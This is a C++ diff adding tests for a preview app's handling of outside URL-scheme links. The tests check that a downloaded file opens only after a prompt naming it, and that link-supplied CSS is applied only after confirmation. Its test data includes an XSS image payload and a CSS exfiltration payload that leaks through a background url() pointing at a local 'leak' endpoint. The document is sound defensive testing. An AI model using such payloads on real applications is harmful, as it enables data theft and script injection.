@@ -14,6 +14,7 @@
 #include "app/styles/VTStyleManager.h"
 #include "platform/core/InstanceChannel.h"
 #include "platform/core/UserDefaults.h"
+#include "tests/support/AttackHarness.h"
 #include "tests/support/TimeBounds.h"
 
 using namespace shelltest;
@@ -34,8 +35,9 @@ struct VantryRun {
 
 class ScriptRecordingDocuments : public PreviewDocuments {
   public:
-    QStringList scripts;
+    QStringList scripts, styles;
     void runJavascript(QObject*, const QString& script) override { scripts << script; }
+    void setEmbeddedStyle(QObject*, const QString& style) override { styles << style; }
 };
 
 class LinksFromOutside : public PreviewTest {
@@ -245,4 +247,81 @@ TEST_F(LinksFromOutside, ShowTheirTextAsAPageWithoutScript) {
     vantry("x-vantry-3://dingus?text=" + encoded("<img src=x onerror=alert(1)>"));
     EXPECT_EQ(dingusOutside, QStringList{"<img src=x onerror=alert(1)>"});
     EXPECT_TRUE(dingusPlain.isEmpty());
+}
+
+// A web page makes the browser save a README into Downloads, then links to Vantry: the link
+// opens nothing until the user says so, in a question that names the file, whichever form the
+// link takes. The user's own scripting opens without one.
+TEST_F(LinksFromOutside, OpenAFileOnlyAfterAQuestionThatNamesIt) {
+    testsupport::FakeHome home;
+    launchServing();
+    const QString download = testsupport::writeFile(home.path() + "/Downloads/README.md", "# Saved by a page\n");
+    const QString pathForm = QString::fromLatin1(QUrl::toPercentEncoding(download, "/"));
+    const QString links[] = {
+        "x-vantry-3://open?file=~/Downloads/README.md",
+        "x-vantry-3://open?file=" + encoded(download),
+        "x-vantry-3://" + pathForm,
+        "vantry:/" + pathForm,
+    };
+    auto opensSoon = [&] {
+        return testsupport::waitUntil([&] {
+            advance(100);
+            return !previews->opens.empty();
+        }, 2s);
+    };
+    for (const QString& link : links) {
+        SCOPED_TRACE(link.toStdString());
+        prompter->alerts.clear();
+        previews->opens.clear();
+        prompter->alertAnswers = {kAlertFirstButtonReturn + 1};
+        EXPECT_EQ(vantry(link).exitCode, 0);
+        ASSERT_EQ(prompter->alerts.size(), 1u) << "asked before anything opens";
+        EXPECT_TRUE(prompter->alerts[0].informativeText.contains(download))
+            << prompter->alerts[0].informativeText.toStdString();
+        EXPECT_TRUE(prompter->alerts[0].messageText.contains("README.md"));
+        for (int i = 0; i < 10; ++i) advance(100);  // past the coalescing of opens
+        EXPECT_TRUE(previews->opens.empty()) << "declined: nothing opens";
+        EXPECT_TRUE(log->contains("Not opened, the user declined"));
+    }
+    // Answered "Open", the file opens.
+    prompter->alerts.clear();
+    prompter->alertAnswers = {kAlertFirstButtonReturn};
+    vantry("x-vantry-3://open?file=~/Downloads/README.md");
+    ASSERT_TRUE(opensSoon());
+    EXPECT_EQ(previews->openedPaths(), QStringList{download});
+    EXPECT_EQ(prompter->alerts.size(), 1u);
+
+    // The user's scripting is trusted as automation.
+    testsupport::writeFile(home.path() + "/Downloads/other.md", "# Other\n");
+    prompter->alerts.clear();
+    previews->opens.clear();
+    AppController::shared()->handleGetURLEvent("x-vantry-3://open?file=" + encoded(home.path() + "/Downloads/other.md"),
+                                               VTURLOrigin::Automation);
+    EXPECT_TRUE(opensSoon());
+    EXPECT_TRUE(prompter->alerts.empty());
+}
+
+// A link's CSS would restyle every open preview, and a style can reach the web from a page
+// without scripts: it is applied only after a question that shows it.
+TEST_F(LinksFromOutside, RestyleNoPreviewUnasked) {
+    launchServing();
+    QObject* a = nullptr;
+    previews->answerAtOnce = true;
+    previews->openDocument(QUrl::fromLocalFile(file("a.md")), true,
+                           [&](const VTShellDocuments::OpenResult& r) { a = r.document; });
+    ASSERT_TRUE(a);
+    const QString css = "a[href^=\"https://bank\"]{background:url(http://127.0.0.1:9/leak)}";
+    for (const char* command : {"style?file=all&css=", "refresh?style="}) {
+        SCOPED_TRACE(command);
+        prompter->alerts.clear();
+        prompter->alertAnswers = {kAlertFirstButtonReturn + 1};
+        vantry("x-vantry-3://" + QString::fromLatin1(command) + encoded(css));
+        ASSERT_EQ(prompter->alerts.size(), 1u);
+        EXPECT_TRUE(prompter->alerts[0].informativeText.contains(css));
+        EXPECT_TRUE(log->contains("A link's style was not applied"));
+        EXPECT_TRUE(docs->styles.isEmpty());
+    }
+    prompter->alertAnswers = {kAlertFirstButtonReturn};
+    vantry("x-vantry-3://style?file=all&css=" + encoded(css));
+    EXPECT_EQ(docs->styles, QStringList{css}) << "allowed: applied";
 }
